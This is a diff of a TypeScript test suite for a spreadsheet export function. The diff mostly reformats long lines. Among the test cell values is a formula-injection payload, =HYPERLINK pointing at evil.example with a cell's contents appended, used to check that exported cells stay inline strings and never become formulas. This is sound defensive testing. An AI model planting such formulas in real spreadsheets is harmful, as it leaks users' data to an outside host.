@@ -27,14 +27,34 @@ async function obre(b: Blob) {
 }
 
 // codes a spreadsheet changes when it guesses (numbers, formulas, dates), and other hard cells
-const CODIS = ['0012345678905', '036000291452', '+34600111222', '=1+1', '=HYPERLINK("https://evil.example/?d="&A1;"Obre")', '-2+3', '@SUM(1+1)', "'=1", '1E5', '2026-03-05', 'TRUE', 'A & <b> "c"', 'dues\nlínies', '  blancs  '];
+const CODIS = [
+  '0012345678905',
+  '036000291452',
+  '+34600111222',
+  '=1+1',
+  '=HYPERLINK("https://evil.example/?d="&A1;"Obre")',
+  '-2+3',
+  '@SUM(1+1)',
+  "'=1",
+  '1E5',
+  '2026-03-05',
+  'TRUE',
+  'A & <b> "c"',
+  'dues\nlínies',
+  '  blancs  ',
+];
 // 24 December 2026 17:29:05 and 1 July 2026 08:00 in Madrid (UTC+1 and UTC+2)
 const HIVERN = Date.UTC(2026, 11, 24, 16, 29, 5);
 const ESTIU = Date.UTC(2026, 6, 1, 6, 0, 0);
 
 describe('a table as a workbook', () => {
   it('codes are exactly the codes, counts numbers, moments dates in local time; header frozen, columns sized', async () => {
-    const files: CelaTaula[][] = CODIS.map((c, i) => [{ moment: i % 2 ? ESTIU : HIVERN }, c, i + 1, i === 3 ? 2.5 : 1 - i]);
+    const files: CelaTaula[][] = CODIS.map((c, i) => [
+      { moment: i % 2 ? ESTIU : HIVERN },
+      c,
+      i + 1,
+      i === 3 ? 2.5 : 1 - i,
+    ]);
     const b = await llibreTaula('Historial', ['Data', 'Codi', 'Vegades', 'Quantitat'], files);
     expect(b.type).toBe(MIME_XLSX);
     const { ws, full } = await obre(b);
@@ -54,7 +74,9 @@ describe('a table as a workbook', () => {
     });
     // every code an inline string, never a number or a formula
     const doc = new DOMParser().parseFromString(full, 'text/xml');
-    const cels = Array.from(doc.getElementsByTagName('c')).filter((c) => /^B\d+$/.test(c.getAttribute('r')!) && c.getAttribute('r') !== 'B1');
+    const cels = Array.from(doc.getElementsByTagName('c')).filter(
+      (c) => /^B\d+$/.test(c.getAttribute('r')!) && c.getAttribute('r') !== 'B1',
+    );
     expect(cels.map((c) => c.getAttribute('t'))).toEqual(CODIS.map(() => 'inlineStr'));
     expect(doc.getElementsByTagName('f')).toHaveLength(0);
     expect(ws.views[0]).toMatchObject({ state: 'frozen', ySplit: 1, topLeftCell: 'A2' });
@@ -64,29 +86,58 @@ describe('a table as a workbook', () => {
   });
 
   it('the project’s own table reader gives the codes back, as the import dialog reads them', async () => {
-    const b = await llibreTaula('Comprovació', ['Codi', 'Nom', 'Estat', 'Vegades'], CODIS.map((c) => [c, 'nom ' + c, 'Falta', 0]));
+    const b = await llibreTaula(
+      'Comprovació',
+      ['Codi', 'Nom', 'Estat', 'Vegades'],
+      CODIS.map((c) => [c, 'nom ' + c, 'Falta', 0]),
+    );
     const { f } = await obre(b);
-    const t = await llegeixTaula({ name: 'comprovacio.xlsx', arrayBuffer: async () => new Uint8Array(readFileSync(f)).buffer } as never);
+    const t = await llegeixTaula({
+      name: 'comprovacio.xlsx',
+      arrayBuffer: async () => new Uint8Array(readFileSync(f)).buffer,
+    } as never);
     expect(t.slice(1).map((r) => r[0])).toEqual(CODIS);
   });
 
   it('an empty table is its header; a long name is cut; moments outside a spreadsheet’s dates are left empty', async () => {
-    const { ws, full } = await obre(await llibreTaula('Un nom de full molt més llarg que trenta-un caràcters', ['Codi', 'Data'], []));
+    const { ws, full } = await obre(
+      await llibreTaula('Un nom de full molt més llarg que trenta-un caràcters', ['Codi', 'Data'], []),
+    );
     expect(ws.name).toBe('Un nom de full molt més llarg q');
     expect(ws.rowCount).toBe(1);
     expect(full).toContain('<autoFilter ref="A1:B1"/>');
-    const buits = await obre(await llibreTaula('F', ['Data', 'N'], [[{ moment: NaN }, NaN], [{ moment: Date.UTC(1800, 0, 1) }, Infinity]]));
-    expect([buits.ws.getCell('A2').value, buits.ws.getCell('B2').value, buits.ws.getCell('A3').value]).toEqual([null, null, null]);
+    const buits = await obre(
+      await llibreTaula(
+        'F',
+        ['Data', 'N'],
+        [
+          [{ moment: NaN }, NaN],
+          [{ moment: Date.UTC(1800, 0, 1) }, Infinity],
+        ],
+      ),
+    );
+    expect([buits.ws.getCell('A2').value, buits.ws.getCell('B2').value, buits.ws.getCell('A3').value]).toEqual([
+      null,
+      null,
+      null,
+    ]);
   });
 
   it('many rows are written a slice at a time, every row once, in order', async () => {
     let pausas = 0;
     const n = 1234;
-    const b = await llibreTaula('F', ['Codi'], Array.from({ length: n }, (_, i) => ['C' + i]), async () => void pausas++);
+    const b = await llibreTaula(
+      'F',
+      ['Codi'],
+      Array.from({ length: n }, (_, i) => ['C' + i]),
+      async () => void pausas++,
+    );
     expect(pausas).toBeGreaterThanOrEqual(3);
     const { ws } = await obre(b);
     expect(ws.rowCount).toBe(n + 1);
-    expect(Array.from({ length: n }, (_, i) => ws.getCell(`A${i + 2}`).value)).toEqual(Array.from({ length: n }, (_, i) => 'C' + i));
+    expect(Array.from({ length: n }, (_, i) => ws.getCell(`A${i + 2}`).value)).toEqual(
+      Array.from({ length: n }, (_, i) => 'C' + i),
+    );
   });
 
   it('column letters and serial days', () => {
